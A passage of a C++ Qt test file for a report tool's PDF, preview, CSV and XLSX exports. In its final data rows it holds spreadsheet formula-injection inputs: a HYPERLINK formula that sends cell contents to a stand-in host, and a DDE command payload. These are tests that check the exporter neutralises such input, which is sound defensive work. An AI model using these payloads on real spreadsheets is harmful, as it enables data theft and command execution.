// Outputs of the page model and the data exports: PDF files checked with poppler's tools, the
// same page breaks at preview, printer (600 dpi) and PDF resolution, CSV, XLSX and ODT files.

#include "ReportTestData.h"

#include "report/layout/ReportLayout.h"
#include "report/output/DataExport.h"
#include "report/output/PageOutput.h"
#include "report/widgets/PagePrinter.h"
#include "report/widgets/ReportPreview.h"

#include <QBuffer>
#include <QDir>
#include <QHash>
#include <QPrinter>
#include <QScopeGuard>
#include <QXmlStreamReader>
#include <clocale>
#include <functional>
#include <memory>

namespace {
// Bundles what every test hands to BuildReport and the exporters: the main dataset under the alias
// "Nota", so template fields such as {{Nota.nomor}} resolve to it, plus the company variables from
// the test data. Only the pointer is stored, so the dataset must outlive every use of the returned
// sources.
TReportSources Sources(const TReportData *main)
{
    TReportSources s;
    s.Main = main;
    s.Alias = QStringLiteral("Nota");
    s.VariableNames = CompanyVariableNames();
    s.VariableValues = CompanyVariableValues();
    return s;
}

// Text of a PDF page with runs of blanks folded, for comparing two renderings.
QString Folded(const QString &text)
{
    // simplified() trims both ends and turns every run of whitespace, line breaks included, into
    // one space. Two renderings whose extracted text differs only in spacing or line wrapping
    // therefore compare equal.
    return text.simplified();
}

// unzip -p writes the entry's bytes to standard output, and RunTool returns that output. exitCode,
// when given, receives the tool's exit status. Callers that must see a part present check the
// result for emptiness.
QByteArray ZipEntry(const QString &zip, const QString &entry, int *exitCode = nullptr)
{
    // unzip reads names as patterns: a "[" has to be given as "[[]".
    QString pattern = entry;
    // For example, "[Content_Types].xml" becomes "[[]Content_Types].xml", so unzip matches the
    // literal bracket instead of reading "[Content_Types]" as a character class.
    pattern.replace(QLatin1String("["), QLatin1String("[[]"));
    return RunTool(QStringLiteral("unzip"), {QStringLiteral("-p"), zip, pattern}, exitCode);
}

// Reads the whole document token by token. The stream reader stops at its first error and then
// reports atEnd, so the loop also ends on broken input. error is written only on failure, so the
// caller's previous text is left alone when the XML is well formed.
bool WellFormedXml(const QByteArray &xml, QString *error)
{
    QXmlStreamReader reader(xml);
    while (!reader.atEnd())
        reader.readNext();
    if (reader.hasError())
        *error = reader.errorString();
    return !reader.hasError();
}

// The first sheet of an XLSX package as a spreadsheet program reads it: each cell's type, value
// (texts resolved from the shared strings or the inline string) and number format code, the
// frozen pane, the autofilter range and the column widths.
struct TSheetCell {
    QString Type;   // "n" for numbers (also when the attribute is absent), "s", "inlineStr", "str"
    QString Value;  // the number as written, or the text
    QString Format; // the number format code of the cell's style
};

// Load fills these fields and nothing clears them, so use one instance per file. Load reads the
// shared strings and styles before the sheet, because each cell is resolved against both tables as
// soon as it is met.
struct TXlsxSheetRead {
    // Only references that have a <c> element appear here; tests use contains() to prove that the
    // exporter wrote no cell at a position.
    QHash<QString, TSheetCell> Cells; // by reference, "A1"
    // These stay empty when the sheet has no <pane> element.
    QString PaneTopLeft, PaneState, PaneYSplit;
    QString AutoFilter;
    // Column c (1-based) sits at index c - 1. Columns skipped by the <col> ranges are filled with
    // 0.
    QList<double> Widths; // by column, from A
    // Holds the name of the last <sheet> element in the workbook, which is the only sheet in a
    // one-sheet file.
    QString SheetName;

    // Returns false, with error set, only when styles.xml or sheet1.xml fails to parse. A missing
    // sharedStrings.xml leaves the shared list empty, and a missing workbook.xml leaves SheetName
    // empty.
    bool Load(const QString &file, QString *error)
    {
        // Shared strings (absent when every text is inline).
        QStringList shared;
        {
            // Each <si> starts a fresh text, and all <t> runs inside it are concatenated, since
            // rich text splits one string over several runs. The text is appended at </si>, so
            // list position i is shared-string index i as the cells use it.
            QXmlStreamReader r(ZipEntry(file, QStringLiteral("xl/sharedStrings.xml")));
            QString text;
            while (!r.atEnd()) {
                r.readNext();
                if (r.isStartElement() && r.name() == QLatin1String("si"))
                    text.clear();
                else if (r.isStartElement() && r.name() == QLatin1String("t"))
                    text += r.readElementText();
                else if (r.isEndElement() && r.name() == QLatin1String("si"))
                    shared.append(text);
            }
        }
        // Number format of each cell style.
        QHash<int, QString> codes = {{0, "General"}, {1, "0"}, {2, "0.00"}, {3, "#,##0"}, {4, "#,##0.00"}};
        // Position i holds the numFmtId of the i-th <xf> inside <cellXfs>, which is the style
        // index a cell names in its "s" attribute. The built-in ids 0 to 4 are seeded above
        // because styles.xml does not list them.
        QList<int> styleFormats;
        {
            QXmlStreamReader r(ZipEntry(file, QStringLiteral("xl/styles.xml")));
            bool inCellXfs = false;
            while (!r.atEnd()) {
                r.readNext();
                // A custom <numFmt> adds its id or replaces a seeded one. The inCellXfs flag keeps
                // the <xf> entries of cellStyleXfs out of styleFormats, because cells do not index
                // those.
                if (r.isStartElement() && r.name() == QLatin1String("numFmt"))
                    codes[r.attributes().value("numFmtId").toInt()] = r.attributes().value("formatCode").toString();
                else if (r.isStartElement() && r.name() == QLatin1String("cellXfs"))
                    inCellXfs = true;
                else if (r.isEndElement() && r.name() == QLatin1String("cellXfs"))
                    inCellXfs = false;
                else if (inCellXfs && r.isStartElement() && r.name() == QLatin1String("xf"))
                    styleFormats.append(r.attributes().value("numFmtId").toInt());
            }
            // Fails before the sheet is read, because cell formats cannot be resolved without the
            // style table.
            if (r.hasError()) {
                *error = "styles.xml: " + r.errorString();
                return false;
            }
        }
        const QByteArray sheetXml = ZipEntry(file, QStringLiteral("xl/worksheets/sheet1.xml"));
        QXmlStreamReader r(sheetXml);
        QString ref;
        // One cell is accumulated from <c> to </c> and inserted at the end tag, so its <v> or
        // inline text has already been read by then.
        TSheetCell cell;
        while (!r.atEnd()) {
            r.readNext();
            // Only the end tag of a cell matters among non-start events; everything else, text
            // included, is skipped.
            if (!r.isStartElement()) {
                if (r.isEndElement() && r.name() == QLatin1String("c"))
                    Cells.insert(ref, cell);
                continue;
            }
            const QXmlStreamAttributes a = r.attributes();
            if (r.name() == QLatin1String("c")) {
                ref = a.value("r").toString();
                cell = TSheetCell();
                // The reset above keeps a value from a previous cell from leaking into a cell that
                // has no <v>.
                cell.Type = a.hasAttribute("t") ? a.value("t").toString() : QStringLiteral("n");
                // A missing "s" attribute converts from an empty string to 0, the default style.
                const int style = a.value("s").toInt();
                // Example: with s="2" and styleFormats {0, 164, 4}, the lookup yields codes[4],
                // "#,##0.00". A style index past the table falls back to id 0, "General".
                cell.Format = codes.value(style < styleFormats.size() ? styleFormats[style] : 0);
            } else if (r.name() == QLatin1String("v")) {
                const QString v = r.readElementText();
                // For shared-string cells, <v> is an index into the shared list, and an index out
                // of range gives an empty text. Other types keep the text as written, such as
                // "42077" or "1234567.5", with no conversion to double, so the tests compare the
                // exact digits written.
                cell.Value = cell.Type == QLatin1String("s") ? shared.value(v.toInt()) : v;
            } else if (r.name() == QLatin1String("t") && cell.Type == QLatin1String("inlineStr")) {
                // Inline strings keep their text in <is><t>, possibly in several runs, which are
                // appended. The type test keeps stray <t> elements out of other cells.
                cell.Value += r.readElementText();
            } else if (r.name() == QLatin1String("pane")) {
                PaneTopLeft = a.value("topLeftCell").toString();
                PaneState = a.value("state").toString();
                PaneYSplit = a.value("ySplit").toString();
            } else if (r.name() == QLatin1String("autoFilter")) {
                AutoFilter = a.value("ref").toString();
            } else if (r.name() == QLatin1String("col")) {
                // Example: min=2, max=3, width=26 grows Widths to {0, 26, 26}.
                for (int c = a.value("min").toInt(); c <= a.value("max").toInt(); ++c) {
                    while (Widths.size() < c)
                        Widths.append(0);
                    Widths[c - 1] = a.value("width").toDouble();
                }
            }
        }
        if (r.hasError()) {
            *error = "sheet1.xml: " + r.errorString();
            return false;
        }
        // Read after the sheet and without an error check. Every <sheet> overwrites SheetName.
        QXmlStreamReader w(ZipEntry(file, QStringLiteral("xl/workbook.xml")));
        while (!w.atEnd())
            if (w.readNext() == QXmlStreamReader::StartElement && w.name() == QLatin1String("sheet"))
                SheetName = w.attributes().value("name").toString();
        return true;
    }
};
} // namespace

// FLocales holds the compiled locale for the life of the test object, because LOCPATH keeps
// pointing there. FIndonesianLocale records whether that locale could actually be selected.
class TReportOutputTest : public QObject {
    Q_OBJECT
    QTemporaryDir FLocales;
    bool FIndonesianLocale = false;

private slots:
    void initTestCase();
    void PdfOfDepreciationList();
    void SameBreaksOnEveryDevice();
    void PreviewNavigation();
    void LetterPdf();
    void CsvExport();
    void XlsxExport();
    void XlsxCells_data();
    void XlsxCells();
    void OdtExport();
    void UnwritableFiles_data();
    void UnwritableFiles();
};

// localedef compiles id_ID with UTF-8 into the temporary folder. LOCPATH then points glibc's
// setlocale there, so it must be set before the trial setlocale.
void TReportOutputTest::initTestCase()
{
    // The program runs under the user's locale; an Indonesian one writes "," before decimals.
    // Built here from the system's locale sources so the exports can be tried under it.
    int rc = -1;
    RunTool(QStringLiteral("localedef"), {QStringLiteral("-i"), QStringLiteral("id_ID"), QStringLiteral("-f"),
                                          QStringLiteral("UTF-8"), FLocales.filePath(QStringLiteral("id_ID.UTF-8"))}, &rc);
    qputenv("LOCPATH", QFile::encodeName(FLocales.path()));
    // The flag is true only when localedef exited with 0 and setlocale returned non-null.
    // LC_NUMERIC is then put back to "C", so every other test starts from the C locale.
    FIndonesianLocale = rc == 0 && setlocale(LC_NUMERIC, "id_ID.UTF-8");
    setlocale(LC_NUMERIC, "C");
}

// Exports a 60-row depreciation list on F4 paper and checks the file with poppler's tools: page
// count, page size, and the header, title, first row, footer and closing texts on the first and
// last pages.
void TReportOutputTest::PdfOfDepreciationList()
{
    std::unique_ptr<TReportData> data(NewDepreciationData(60));
    const TReportTemplate t = DepreciationTemplate(QStringLiteral("F4"), true);
    const TReportSources sources = Sources(data.get());
    const TPageModel model = BuildReport(t, sources);
    QTemporaryDir dir;
    // Setting INV_KEEP_PDF to a path writes the PDF there instead of into the temporary folder, so
    // the file survives the run for inspection.
    const QString pdf = qEnvironmentVariableIsSet("INV_KEEP_PDF") ? qEnvironmentVariable("INV_KEEP_PDF")
                                                                  : dir.filePath(QStringLiteral("penyusutan.pdf"));
    QString error;
    QVERIFY2(ExportPdf(model, pdf, &error), qPrintable(error));
    QCOMPARE(PdfPageCount(pdf), model.PageCount());
    const QString info = QString::fromUtf8(RunTool(QStringLiteral("pdfinfo"), {pdf}));
    // F4 is 215 x 330 mm. At 72 pt per inch, 330 / 25.4 * 72 is about 935.4 pt and 215 / 25.4 * 72
    // is about 609.4 pt, so the regex expects the long side as width, meaning a landscape page.
    // The optional fractions allow for rounding.
    QVERIFY2(info.contains(QRegularExpression(QStringLiteral("Page size:\\s+935(\\.\\d+)? x 609(\\.\\d+)? pts"))), qPrintable(info));
    const QString first = PdfPageText(pdf, 1);
    QVERIFY(first.contains(QStringLiteral("RSUD Sehat Sentosa")));
    QVERIFY(first.contains(QStringLiteral("DAFTAR PENYUSUTAN ALAT")));
    QVERIFY(first.contains(QStringLiteral("Barang nomor 1")));
    QVERIFY(first.contains(QStringLiteral("14 Maret 2015")));
    // The footer is checked on the first and last pages, so both the page number and the total
    // page count are substituted in the PDF.
    QVERIFY(first.contains(QStringLiteral("Halaman 1 dari %1").arg(model.PageCount())));
    const QString last = PdfPageText(pdf, model.PageCount());
    QVERIFY(last.contains(QStringLiteral("Jumlah Total")));
    QVERIFY(last.contains(QStringLiteral("dr. Budi Santoso")));
    QVERIFY(last.contains(QStringLiteral("Halaman %1 dari %1").arg(model.PageCount())));
}

// The page model fixes the page breaks. The PDF writer, a 600 dpi printer and the screen preview
// must all show the same pages with the same text. Forty-five rows in portrait A4 give at least
// three pages, so more than one break is compared.
void TReportOutputTest::SameBreaksOnEveryDevice()
{
    std::unique_ptr<TReportData> data(NewDepreciationData(45));
    const TReportTemplate t = DepreciationTemplate(QStringLiteral("A4"), false);
    const TReportSources sources = Sources(data.get());
    const TPageModel model = BuildReport(t, sources);
    QVERIFY(model.PageCount() >= 3);
    QTemporaryDir dir;
    // PDF writer at 1200 dpi.
    const QString pdf = dir.filePath(QStringLiteral("writer.pdf"));
    QVERIFY(ExportPdf(model, pdf));
    // A printer at 600 dpi printing into a file.
    const QString printed = dir.filePath(QStringLiteral("printer.pdf"));
    // HighResolution mode, and then the explicit 600 dpi, give the printer a resolution different
    // from the writer's. Breaks that depended on device pixels would show up as differing page
    // text.
    QPrinter printer(QPrinter::HighResolution);
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(printed);
    printer.setResolution(600);
    QString error;
    QVERIFY2(PrintReportTo(model, printer, &error), qPrintable(error));
    QCOMPARE(PdfPageCount(pdf), model.PageCount());
    QCOMPARE(PdfPageCount(printed), model.PageCount());
    for (int p = 1; p <= model.PageCount(); ++p) {
        const QString a = Folded(PdfPageText(pdf, p));
        const QString b = Folded(PdfPageText(printed, p));
        // Compared after folding, because the two writers may place line breaks and spaces
        // differently in the extracted text.
        QCOMPARE(b, a);
        // The first and last row on this page are the ones the page model put there, known by
        // the last line of their asset codes (names wrap in the narrow portrait columns).
        const QStringList rows = model.PageText(p - 1).split('\n').filter(QStringLiteral("02.03.04.01."));
        QVERIFY(!rows.isEmpty());
        QVERIFY2(a.contains(rows.first()) && a.contains(rows.last()), qPrintable(rows.last()));
    }
    // The preview at screen resolution shows the same pages.
    TReportPreview preview;
    preview.resize(800, 600);
    // The preview takes shared ownership of a copy of the model.
    preview.SetModel(QSharedPointer<TPageModel>::create(model));
    QCOMPARE(preview.PageCount(), model.PageCount());
    preview.SetZoom(1.0);
    const QImage page = preview.PageImage(0);
    // Zoom 1.0 shows A4's 210 mm at the widget's logical dpi. At 96 dpi that is 210 * 96 / 25.4 =
    // 793.7, rounded to 794 pixels.
    QCOMPARE(page.width(), qRound(210 * preview.logicalDpiX() / 25.4));
    // Something dark is painted (text and grid), the rest is white paper.
    int dark = 0;
    // Samples every third pixel in each direction, about one in nine. A sample counts as dark when
    // its gray value is below 128, and more than 100 dark samples are required.
    for (int y = 0; y < page.height(); y += 3)
        for (int x = 0; x < page.width(); x += 3)
            dark += qGray(page.pixel(x, y)) < 128;
    QVERIFY(dark > 100);
}

// CurrentPage and GoToPage count pages from 1, while PageImage takes a 0-based index. Eighty rows
// on F4 give more than three pages, so a jump to page 3 is meaningful.
void TReportOutputTest::PreviewNavigation()
{
    std::unique_ptr<TReportData> data(NewDepreciationData(80));
    const TReportTemplate t = DepreciationTemplate(QStringLiteral("F4"), true);
    const TReportSources sources = Sources(data.get());
    TReportPreview preview;
    preview.resize(700, 500);
    preview.show();
    preview.SetModel(QSharedPointer<TPageModel>::create(BuildReport(t, sources)));
    const int pages = preview.PageCount();
    QVERIFY(pages > 3);
    QCOMPARE(preview.CurrentPage(), 1);
    preview.GoToPage(3);
    QCOMPARE(preview.CurrentPage(), 3);
    // A page past the end clamps to the last page.
    preview.GoToPage(pages + 10);
    QCOMPARE(preview.CurrentPage(), pages);
    preview.GoToPage(1);
    preview.ScrollBy(-2000); // wheel turned towards the user: down the pages
    QVERIFY(preview.CurrentPage() > 1);
    preview.SetZoom(2.0);
    QCOMPARE(preview.Zoom(), 2.0);
    QVERIFY(!preview.FitWidth());
    const QImage big = preview.PageImage(0);
    // Zoom 0 switches the preview to fit width. In a 700-pixel-wide widget that makes the page
    // narrower than at zoom 2.
    preview.SetZoom(0);
    QVERIFY(preview.FitWidth());
    QVERIFY(preview.PageImage(0).width() < big.width());
    QSignalSpy closing(&preview, &TReportPreview::closeRequested);
    // Escape must emit closeRequested exactly once.
    QTest::keyClick(&preview, Qt::Key_Escape);
    QCOMPARE(closing.count(), 1);
}

// Builds a letter from an HTML document template. The company logo is stored as JPEG bytes in a
// second dataset, and the {{#repeat}} block adds one table row for each of 40 data rows. The rows
// push the letter past one page, and the check confirms that page header, footer and signature
// follow the flow.
void TReportOutputTest::LetterPdf()
{
    QImage logo(120, 120, QImage::Format_RGB32);
    logo.fill(QColor(0, 100, 0));
    QByteArray jpeg;
    QBuffer buffer(&jpeg);
    buffer.open(QIODevice::WriteOnly);
    QVERIFY(logo.save(&buffer, "JPG"));
    TMemoryReportData company({"NamaPerusahaan", "AlamatPerusahaan", "Logo"});
    company.AddRow({"RSUD Sehat Sentosa", "Jl. Merdeka No. 10, Bandung", jpeg});
    TMemoryReportData data({"nomor", "tglterbit", "perihal", "karyawan", "jabatan"});
    for (int i = 0; i < 40; ++i)
        data.AddRow({"005/UND/III/2024", QDate(2024, 3, 14), "Undangan rapat evaluasi",
                     QStringLiteral("Peserta %1").arg(i + 1), i % 2 ? "Perawat" : "Dokter"});
    TReportTemplate t;
    t.Body = NReportBody::Document;
    t.Paper = "F4";
    // QMarginsF takes left, top, right and bottom, so this gives 25 mm left, 15 mm top, 20 mm
    // right and 15 mm bottom.
    t.MarginsMM = QMarginsF(25, 15, 20, 15);
    t.PageHeader = {{"{{Company.NamaPerusahaan}}", Qt::AlignRight, "PageHeader"}};
    t.Html = "<table width=\"100%\"><tr><td width=\"90\"><img src=\"{{Company.Logo}}\" width=\"80\"/></td>"
             "<td align=\"center\"><span style=\"font-size:14pt;font-weight:bold\">{{Company.NamaPerusahaan}}</span><br/>"
             "{{Company.AlamatPerusahaan}}</td></tr></table><hr/>"
             "<p>Nomor: {{Nota.nomor}}<br/>Perihal: <b>{{perihal}}</b></p>"
             "<p align=\"right\">Bandung, {{tglterbit|date}}</p>"
             "<p>Dengan hormat, kami mengundang Bapak/Ibu yang namanya tercantum di bawah ini untuk hadir pada rapat "
             "evaluasi pelayanan yang akan diselenggarakan di ruang rapat utama. Mengingat pentingnya acara tersebut, "
             "kami mohon kehadiran tepat waktu.</p>"
             "<table border=\"1\" cellspacing=\"0\" cellpadding=\"3\" width=\"100%\"><tr><th>No</th><th>Nama</th>"
             "<th>Jabatan</th></tr>{{#repeat}}<tr><td>{{Nota.nomor|upper}}</td><td>{{karyawan}}</td><td>{{jabatan}}</td>"
             "</tr>{{/repeat}}</table><p>Hormat kami,</p><p><br/><br/><b>{{Direktur}}</b></p>";
    TReportSources sources = Sources(&data);
    // Fields written as {{Company.X}} resolve against this extra dataset. Unqualified fields like
    // {{perihal}} come from the main dataset.
    sources.Datasets.append({"Company", &company});
    const TPageModel model = BuildReport(t, sources);
    QVERIFY(model.PageCount() >= 2);
    QTemporaryDir dir;
    const QString pdf = qEnvironmentVariableIsSet("INV_KEEP_LETTER") ? qEnvironmentVariable("INV_KEEP_LETTER")
                                                                      : dir.filePath("surat.pdf");
    QVERIFY(ExportPdf(model, pdf));
    QCOMPARE(PdfPageCount(pdf), model.PageCount());
    const QString first = PdfPageText(pdf, 1);
    QVERIFY(first.contains("Perihal: Undangan rapat evaluasi"));
    // Shows that the date filter formats the date with the Indonesian month name.
    QVERIFY(first.contains("Bandung, 14 Maret 2024"));
    // The trailing space keeps the check from matching "Peserta 10" and up.
    QVERIFY(first.contains("Peserta 1 "));
    QVERIFY(first.contains(QStringLiteral("Halaman 1 dari %1").arg(model.PageCount())));
    QVERIFY(PdfPageText(pdf, model.PageCount()).contains("dr. Ani"));
    const QString images = QString::fromUtf8(RunTool("pdfimages", {"-list", pdf}));
    // pdfimages -list prints each image's pixel width and height, so this confirms the logo was
    // embedded at its 120 x 120 pixel size.
    QVERIFY2(images.contains(" 120   120 "), qPrintable(images));
}

// The expected bytes show the CSV rules. The file starts with a UTF-8 byte order mark, fields are
// separated by ";", and rows end with CR LF. A field containing ";", a quote or a line break is
// quoted, with inner quotes doubled, and an embedded line break stays LF.
void TReportOutputTest::CsvExport()
{
    TMemoryReportData data({"kode", "nama", "harga", "tgl"});
    data.AddRow({"01", "Meja; kayu", "1500000.0000", QDate(2024, 3, 14)});
    data.AddRow({"02", "Kursi \"lipat\"\nbaris dua", "25.5", QVariant()});
    TReportTemplate t;
    t.Columns = {{"#", "No", 10, Qt::AlignLeft, QString(), NTotalKind::None},
                 {"nama", "Nama", 40, Qt::AlignLeft, QString(), NTotalKind::None},
                 {"harga", "Harga", 30, Qt::AlignRight, "number:2", NTotalKind::Sum},
                 {"tgl", "Tanggal", 30, Qt::AlignLeft, "date", NTotalKind::None}};
    // Number columns use a decimal comma and drop trailing zeros, so "1500000.0000" becomes
    // 1500000 and 25.5 becomes 25,5. Dates are written as ISO year-month-day, and a null date
    // gives an empty field. The "#" column writes the running number. The Sum total adds no row to
    // the CSV.
    const QByteArray csv = CsvBytes(t, Sources(&data));
    QVERIFY(csv.startsWith("\xEF\xBB\xBF"));
    QCOMPARE(QString::fromUtf8(csv.mid(3)),
             QStringLiteral("No;Nama;Harga;Tanggal\r\n1;\"Meja; kayu\";1500000;2024-03-14\r\n"
                            "2;\"Kursi \"\"lipat\"\"\nbaris dua\";25,5;\r\n"));
    // Without columns in the template every field is exported under its name.
    const QByteArray all = CsvBytes(TReportTemplate(), Sources(&data));
    // Without template columns, the header row lists the field names, and values are written as
    // stored, so "01" keeps its leading zero.
    QVERIFY(all.mid(3).startsWith("kode;nama;harga;tgl\r\n01;"));
}

// Exports 30 depreciation rows to XLSX. It checks the archive and its parts, then the report
// header in rows 1 to 3, the caption row 5, data rows 6 to 35, the total row 36 and the signature
// rows 38 to 41, plus the frozen pane, the filter range and the column widths.
void TReportOutputTest::XlsxExport()
{
    std::unique_ptr<TReportData> data(NewDepreciationData(30));
    const TReportTemplate t = DepreciationTemplate();
    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("penyusutan.xlsx"));
    QString error;
    QVERIFY2(ExportXlsx(t, Sources(data.get()), file, &error), qPrintable(error));
    int rc = -1;
    // unzip -t tests every entry's checksum, and -q keeps the output short. Only the exit status
    // is used.
    RunTool(QStringLiteral("unzip"), {QStringLiteral("-tq"), file}, &rc);
    QCOMPARE(rc, 0);
    for (const QString &part : {QStringLiteral("[Content_Types].xml"), QStringLiteral("_rels/.rels"),
                                QStringLiteral("xl/workbook.xml"), QStringLiteral("xl/_rels/workbook.xml.rels"),
                                QStringLiteral("xl/styles.xml"), QStringLiteral("xl/worksheets/sheet1.xml")}) {
        // An empty result means the part is missing from the package.
        const QByteArray xml = ZipEntry(file, part);
        QVERIFY2(!xml.isEmpty(), qPrintable(part));
        QVERIFY2(WellFormedXml(xml, &error), qPrintable(part + ": " + error));
    }
    TXlsxSheetRead sheet;
    QVERIFY2(sheet.Load(file, &error), qPrintable(error));
    QCOMPARE(sheet.SheetName, QStringLiteral("Daftar Penyusutan Alat"));
    // The report header above the table: institution, address, title; an empty row; then the
    // table with its one caption row.
    QCOMPARE(sheet.Cells.value("A1").Value, QStringLiteral("RSUD Sehat Sentosa"));
    QCOMPARE(sheet.Cells.value("A2").Value, QStringLiteral("Jl. Merdeka No. 10, Bandung"));
    QCOMPARE(sheet.Cells.value("A3").Value, QStringLiteral("DAFTAR PENYUSUTAN ALAT"));
    QVERIFY(!sheet.Cells.contains("A4"));
    QVERIFY(!sheet.Cells.contains("B1"));
    QCOMPARE(sheet.Cells.value("G5").Value, QStringLiteral("Harga Perolehan (Rp)"));
    // The first row: running number, a date as a day number (14 March 2015 is day 42077), money.
    QCOMPARE(sheet.Cells.value("A6").Value, QStringLiteral("1"));
    QCOMPARE(sheet.Cells.value("E6").Type, QStringLiteral("n"));
    QCOMPARE(sheet.Cells.value("E6").Value, QStringLiteral("42077"));
    QCOMPARE(sheet.Cells.value("E6").Format, QStringLiteral("dd/mm/yyyy"));
    QCOMPARE(sheet.Cells.value("G6").Value, QStringLiteral("1000000"));
    QCOMPARE(sheet.Cells.value("G6").Format, QStringLiteral("#,##0.00"));
    // Row 35 is the 30th data row, the last one before the total.
    QCOMPARE(sheet.Cells.value("G35").Value, QStringLiteral("8250000"));
    // The asset code keeps its two lines, without the printed rule between them.
    QCOMPARE(sheet.Cells.value("B6").Value, ReportAssetCode(0).split('\n').first().trimmed() + '\n' +
                                                ReportAssetCode(0).split('\n').last().trimmed());
    // The caption row stays in view and the filter covers captions and rows.
    QCOMPARE(sheet.PaneState, QStringLiteral("frozen"));
    QCOMPARE(sheet.PaneYSplit, QStringLiteral("5"));
    QCOMPARE(sheet.PaneTopLeft, QStringLiteral("A6"));
    // A5:J35 covers the ten columns A to J, from the caption row down to the last data row, and
    // leaves out the total row.
    QCOMPARE(sheet.AutoFilter, QStringLiteral("A5:J35"));
    // Column widths follow the template's: 52 mm is about 26 characters, 9 mm about 4.
    QCOMPARE(sheet.Widths.size(), t.Columns.size());
    for (int c = 0; c < t.Columns.size(); ++c)
        QVERIFY2(qAbs(sheet.Widths[c] - t.Columns[c].Width / 2.0) <= 0.15 * t.Columns[c].Width / 2.0 + 1,
                 qPrintable(QStringLiteral("column %1: %2").arg(c).arg(sheet.Widths[c])));
    // The grand total below the rows, as values: the sum of the prices and of the depreciation.
    QCOMPARE(sheet.Cells.value("A36").Value, QStringLiteral("Jumlah Total"));
    QCOMPARE(sheet.Cells.value("G36").Type, QStringLiteral("n"));
    QCOMPARE(sheet.Cells.value("G36").Value, QStringLiteral("138750000"));
    QCOMPARE(sheet.Cells.value("G36").Format, QStringLiteral("#,##0.00"));
    QVERIFY(!sheet.Cells.value("J36").Value.isEmpty());
    QVERIFY(!sheet.Cells.contains("H36")); // no total in this column
    // The signature blocks as printed, after an empty row, side by side; the blank lines kept
    // for the signature are left out.
    QVERIFY(!sheet.Cells.contains("A37"));
    const QStringList left{"Mengetahui,", "Kepala SKPD", "dr. Budi Santoso", "NIP. 19700101 199003 1 001"};
    const QStringList right{"Bandung, 14 Maret 2024", "Pengurus Barang", "Siti Aminah", "NIP. 19800202 200501 2 002"};
    for (int i = 0; i < left.size(); ++i) {
        QCOMPARE(sheet.Cells.value(QStringLiteral("A%1").arg(38 + i)).Value, left[i]);
        QCOMPARE(sheet.Cells.value(QStringLiteral("F%1").arg(38 + i)).Value, right[i]);
    }
    QVERIFY(!sheet.Cells.contains("A42"));
    QCOMPARE(sheet.AutoFilter, QStringLiteral("A5:J35")); // the signatures stay outside the filter
}

// Each row exports one value through a column with the given format. It gives the expected XLSX
// cell type, value and number format, and the same value as it appears in the CSV export, where a
// number column writes a decimal comma.
void TReportOutputTest::XlsxCells_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<QVariant>("value");
    QTest::addColumn<QString>("type");         // "n" number, "text" a string cell
    QTest::addColumn<QString>("expected");     // the value as written, or the text
    QTest::addColumn<QString>("formatCode");   // number format of the cell; empty for texts
    QTest::addColumn<QString>("csv");          // the same cell in the CSV export

    QTest::newRow("money with cents") << "number:2" << QVariant("1234567.50") << "n" << "1234567.5" << "#,##0.00" << "1234567,5";
    QTest::newRow("zero") << "number" << QVariant(0) << "n" << "0" << "#,##0" << "0";
    QTest::newRow("negative") << "number:2" << QVariant("-2500.75") << "n" << "-2500.75" << "#,##0.00" << "-2500,75";
    // Fifteen significant digits fit a double exactly, so the value must come back digit for
    // digit, without exponent notation or rounding.
    QTest::newRow("15-digit money") << "number" << QVariant("999999999999999.0000") << "n" << "999999999999999"
                                    << "#,##0" << "999999999999999";
    QTest::newRow("15 digits with cents") << "number:2" << QVariant("1234567890123.45") << "n" << "1234567890123.45"
                                          << "#,##0.00" << "1234567890123,45";
    QTest::newRow("double value") << "number:2" << QVariant(0.1) << "n" << "0.1" << "#,##0.00" << "0,1";
    // As many decimals as the value has: the format shows exactly those, never "20."
    QTest::newRow("fraction up to 4") << "number:0-4" << QVariant("2.5") << "n" << "2.5" << "#,##0.0" << "2,5";
    QTest::newRow("fraction up to 2, whole") << "number:0-2" << QVariant("20.0000") << "n" << "20" << "#,##0" << "20";
    QTest::newRow("fraction 1 to 3") << "number:1-3" << QVariant("12.3456") << "n" << "12.3456" << "#,##0.000"
                                     << "12,3456";
    QTest::newRow("date") << "date" << QVariant(QDate(2024, 3, 14)) << "n" << "45365" << "dd/mm/yyyy" << "2024-03-14";
    QTest::newRow("date as server text") << "date:dd/MM/yyyy" << QVariant("2015-03-14") << "n" << "42077"
                                         << "dd/mm/yyyy" << "2015-03-14";
    // Noon is half a day, so the serial is the date's day number plus 0.5.
    QTest::newRow("date and time") << "datetime" << QVariant(QDateTime(QDate(2024, 3, 14), QTime(12, 0)))
                                   << "n" << "45365.5" << "dd/mm/yyyy hh:mm" << "2024-03-14 12:00:00";
    QTest::newRow("quotes and line break") << "" << QVariant("Kursi \"lipat\"\nbaris dua") << "text"
                                           << "Kursi \"lipat\"\nbaris dua" << "" << "\"Kursi \"\"lipat\"\"\nbaris dua\"";
    QTest::newRow("4-byte characters") << "" << QVariant(QStringLiteral("Meja \U0001FA91 & kursi <\U0001D11E>")) << "text"
                                       << QStringLiteral("Meja \U0001FA91 & kursi <\U0001D11E>") << ""
                                       << QStringLiteral("Meja \U0001FA91 & kursi <\U0001D11E>");
    QTest::newRow("separator in text") << "" << QVariant("Meja; kayu") << "text" << "Meja; kayu" << "" << "\"Meja; kayu\"";
    // A year gets format "0", without a thousands separator, so it does not display as "2,015".
    QTest::newRow("year as a number") << "year" << QVariant("2015") << "n" << "2015" << "0" << "2015";
    QTest::newRow("year that is none") << "year" << QVariant("-") << "text" << "-" << "" << "-";
    // A leading zero would be lost as a number, so the code stays text.
    QTest::newRow("code with leading zero") << "" << QVariant("007") << "text" << "007" << "" << "007";
    QTest::newRow("printed rule between lines dropped")
        << "" << QVariant("12.33.74.05 \n ---------------- \n 02.03.04.001") << "text" << "12.33.74.05\n02.03.04.001" << ""
        << "\"12.33.74.05\n02.03.04.001\"";
    QTest::newRow("not a number") << "number:2" << QVariant("-") << "text" << "-" << "" << "-";
    // Texts a spreadsheet would run as formulas are written so it reads them as text; numbers
    // (of a number column, or a plain number in a text) stay numbers.
    QTest::newRow("formula") << "" << QVariant("=HYPERLINK(\"http://x.test/?\"&A1,\"klik\")") << "text"
                             << "=HYPERLINK(\"http://x.test/?\"&A1,\"klik\")" << ""
                             << "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"klik\"\")\"";
    QTest::newRow("plus") << "" << QVariant("+1+cmd|' /C calc'!A0") << "text" << "+1+cmd|' /C calc'!A0" << ""
